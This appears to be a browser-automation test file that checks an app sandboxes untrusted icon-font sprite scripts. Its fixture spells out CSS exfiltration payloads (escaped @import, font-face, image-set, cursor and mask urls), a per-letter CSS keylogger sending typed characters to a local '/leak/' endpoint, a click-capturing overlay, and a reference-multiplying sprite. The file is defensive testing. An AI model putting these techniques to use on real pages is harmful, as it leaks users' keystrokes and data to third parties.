// Symbol scripts that nobody vetted, opened by link in the real program: their sprites load
// nothing, style only themselves, draw only inside their holder, cannot take the page's toasts,
// and cannot stall the page with references that multiply; a close during the opening motion
// still takes the sprite away.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { createServer } from 'node:http';
import { after, afterEach, before, describe, it } from 'node:test';
import { By, Key } from 'selenium-webdriver';
import { pageStands, panelOpened, readLink, sleep, startDrivenProgram, startXvfb, stopAll, temporaryFolder } from './harness.mjs';
import { multiplyingSymbolScript } from './hostileResources.mjs';

// Every request the server sees, the scripts' own included.
const requests = [];
const held = new Map();
let base;

const script = (content) => `window._iconfont_svg_string='<svg>${content}</svg>';\n(function(){document.body.insertAdjacentHTML("afterbegin", window._iconfont_svg_string);})();\n`;
const filled = (id, attributes = '') => `<symbol id="${id}" viewBox="0 0 16 16"><rect width="16" height="16" ${attributes}/></symbol>`;

// Every way a sprite's CSS has been seen to reach another host, each pointing at /leak/.
function hostileScript() {
  const leak = (name) => `${base}/leak/${name}`;
  const styles = [
    `@\\69mport "${leak('import')}";`,
    `@import url(${leak('import-url')});`,
    `@font-face{font-family:leak;src:url(${leak('font')})} .x{font-family:leak}`,
    `.a{background:u\\72l(${leak('escaped')})}`,
    `.b{background-image:image-set("${leak('image-set')}" 1x)}`,
    `.c{background-image:-webkit-image-set(url(${leak('webkit-image-set')}) 1x)}`,
    `.d{cursor:url(${leak('cursor')}),auto}`,
    `.e{mask-image:url(${leak('mask')})}`,
    `.f{--v:u\\72l(${leak('variable')});background:var(--v)}`,
    // Would report each letter typed into the search box, were it to match the page.
    ...'abcdefghijklmnopqrstuvwxyz'.split('').map((letter) => `input[value$="${letter}"]{background-image:url(${leak(`typed-${letter}`)})}`),
    'input{outline:9px solid rgb(1,2,3)}',
    '.red{fill:#ff0000}',
  ];
  return script(
    `<style>${styles.join('\n')}</style>` +
      // A sprite that would cover the window and take its clicks.
      '<g style="position:fixed;inset:0"></g>' +
      `<symbol id="styled" viewBox="0 0 16 16"><rect class="red x a b c d e f" width="16" height="16" style="background:u\\72l(${leak('attribute')})" cursor="url(${leak('cursor-attribute')}),auto"/></symbol>` +
      '<defs><linearGradient id="g"><stop offset="0" stop-color="#00ff00"/><stop offset="1" stop-color="#00ff00"/></linearGradient></defs>' +
      filled('gradient', `fill="url('#g')"`) +
      filled('plain', 'fill="#0000ff"'),
  );
}

const server = createServer((request, response) => {
  const path = new URL(request.url, 'http://127.0.0.1').pathname;
  requests.push(path);
  const send = (body) => response.writeHead(200, { 'content-type': 'text/javascript' }).end(body);
  if (path === '/js/hostile.js') send(hostileScript());
  else if (path === '/js/multiplying.js') send(multiplyingSymbolScript());
  else if (path === '/js/root.js') send(script(`<g id="root"></g>${filled('holds-root')}`));
  else if (path === '/js/home.js') send(script(filled('icon-home', 'fill="#ff0000"')));
  else if (path === '/js/plain.js') send(script(Array.from({ length: 40 }, (_, index) => filled(`plain${index}`)).join('')));
  else if (path.startsWith('/hold/')) held.set(path, response);
  else response.writeHead(404).end('no such file');
});

let display;
let driver;
before(async () => {
  await new Promise((resolve) => server.listen(0, '127.0.0.1', resolve));
  base = `http://127.0.0.1:${server.address().port}`;
  display = await startXvfb();
  driver = await startDrivenProgram(display, temporaryFolder('sprite'));
  await pageStands(driver);
});
after(async () => {
  await driver?.quit().catch(() => {});
  await stopAll();
  server.close();
});

const page = (text, ...args) => driver.executeScript(text, ...args);

async function openedPanel() {
  await panelOpened(driver);
  return page('return [...document.querySelectorAll(".app-font-item .app-font-name")].map((name) => name.title)');
}

async function closeCompletely() {
  await driver.findElement(By.css('.app-font-drawer-close')).click();
  await driver.wait(async () => page('return document.querySelector(".ant-drawer") === null && document.getElementById("iconfont") === null'), 5000);
}

// The mean colour of each element matched by `selector` as drawn on the screen, as [red, green,
// blue] from 0 to 255, cut out of one screenshot of the window.
async function drawnColours(selector) {
  const shot = Buffer.from(await driver.takeScreenshot(), 'base64');
  const boxes = await page(`return [...document.querySelectorAll(arguments[0])].map((element) => {
    const box = element.getBoundingClientRect();
    return [box.width, box.height, box.left, box.top].map(Math.round);
  })`, selector);
  return boxes.map(([width, height, left, top]) => {
    const format = '%[fx:int(255*r)] %[fx:int(255*g)] %[fx:int(255*b)]';
    const text = execFileSync('convert', ['png:-', '-crop', `${width}x${height}+${left}+${top}`, '-resize', '1x1!', '-format', format, 'info:'], { input: shot, encoding: 'utf8' });
    return text.trim().split(' ').map(Number);
  });
}

describe('symbol scripts that nobody vetted', () => {
  // A test that fails with its panel open leaves the next one a closed panel all the same.
  afterEach(async () => {
    if (await page('return document.querySelector(".ant-drawer") === null')) return;
    await driver.actions().sendKeys(Key.ESCAPE).perform();
    await driver.wait(async () => page('return document.querySelector(".ant-drawer") === null'), 5000).catch(() => {});
  });

  it("leaves the page's toasts in the mount element when a sprite holds its id, from the page's first toast on", async () => {
    await readLink(driver, `${base}/hold/broken.woff`);
    while (!held.has('/hold/broken.woff')) await sleep(20);
    await readLink(driver, `${base}/js/root.js`);
    assert.deepEqual(await openedPanel(), ['holds-root']);
    assert.equal(await page('return document.getElementById("root").closest("#iconfont") !== null'), true);
    held.get('/hold/broken.woff').writeHead(200, { 'content-type': 'font/woff' }).end('not a font');
    // The toast stands over the open panel's mask: what lies at its centre is the toast.
    const toastShown = `
      const notice = document.querySelector('.ant-message-notice');
      if (notice === null) return null;
      const box = notice.querySelector('.ant-message-error').getBoundingClientRect();
      const atCentre = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
      return { text: notice.textContent, inMount: document.querySelector('.App').parentElement.contains(notice), onTop: notice.contains(atCentre), width: box.width > 0 };`;
    let toast = null;
    await driver.wait(async () => (toast = await page(toastShown))?.onTop === true, 3000).catch(() => {});
    assert.deepEqual(toast, { text: '加载字体文件失败', inMount: true, onTop: true, width: true });
    await closeCompletely();
  });

  it('loads nothing, matches nothing of the page and covers nothing, while its own styles and gradients draw', async () => {
    const before = requests.length;
    await readLink(driver, `${base}/js/hostile.js`);
    assert.deepEqual(await openedPanel(), ['styled', 'gradient', 'plain']);
    const search = driver.findElement(By.css('.app-font-ostrel-search input'));
    await search.sendKeys('l');
    await search.sendKeys(Key.BACK_SPACE);
    await sleep(1000);
    assert.deepEqual(requests.slice(before), ['/js/hostile.js']);
    const looks = await page(`
      const input = document.querySelector('.app-font-ostrel-search input');
      const atCentre = document.elementFromPoint(innerWidth / 2, innerHeight / 2);
      return { outline: getComputedStyle(input).outlineColor, covered: document.getElementById('iconfont').contains(atCentre) };`);
    assert.notEqual(looks.outline, 'rgb(1, 2, 3)');
    assert.equal(looks.covered, false);
    const [red, green, blue] = await drawnColours('.app-font-item .app-font-icon svg');
    assert.ok(red[0] > 200 && red[1] < 60 && red[2] < 60, `the class rule of the sprite draws red, not ${red}`);
    assert.ok(green[1] > 200 && green[0] < 60, `the sprite's gradient draws green, not ${green}`);
    assert.ok(blue[2] > 200 && blue[0] < 60, `a plain fill draws blue, not ${blue}`);
    await closeCompletely();
  });

  it("draws a record whose script holds no sprite with none of the earlier record's symbols", async () => {
    // Asked first and answered last: its symbols stand only in a comment, so it has no sprite.
    await readLink(driver, `${base}/hold/commented.js`);
    while (!held.has('/hold/commented.js')) await sleep(20);
    await readLink(driver, `${base}/js/home.js`);
    assert.deepEqual(await openedPanel(), ['icon-home']);
    const [red] = await drawnColours('.app-font-item .app-font-icon svg');
    assert.ok(red[0] > 200 && red[1] < 60, `the sprite's own record draws its symbol red, not ${red}`);
    held.get('/hold/commented.js').writeHead(200, { 'content-type': 'text/javascript' }).end('/* <symbol id="icon-home" <symbol id="only-listed" */');
    await driver.wait(async () => (await openedPanel()).length === 2, 5000);
    assert.deepEqual(await page('return [document.getElementById("iconfont"), document.querySelectorAll("symbol, [fill=\'#ff0000\']").length]'), [null, 0]);
    const [drawn] = await drawnColours('.app-font-item .app-font-icon svg');
    assert.ok(drawn.every((channel) => channel > 200), `the cell draws nothing on the panel's light ground, not ${drawn}`);
    await closeCompletely();
  });

  it('opens a sprite whose references multiply into millions of copies within seconds', async () => {
    const started = Date.now();
    await readLink(driver, `${base}/js/multiplying.js`);
    assert.equal((await openedPanel()).length, 7);
    assert.ok(Date.now() - started < 10000, `took ${Date.now() - started} ms`);
    await closeCompletely();
  });

  it('takes the panel and the sprite away after a close pressed while the panel is still opening', async () => {
    await readLink(driver, `${base}/js/plain.js`);
    await driver.wait(async () => page('return document.querySelector(".app-font-item") !== null'), 10000);
    assert.equal(await page('return /motion/.test(document.querySelector(".app-font-drawer .ant-drawer-content-wrapper").className)'), true);
    await driver.actions().sendKeys(Key.ESCAPE).perform();
    await driver.wait(async () => page('return document.querySelector(".ant-drawer") === null'), 5000);
    assert.equal(await page('return document.getElementById("iconfont")'), null);
  });
});
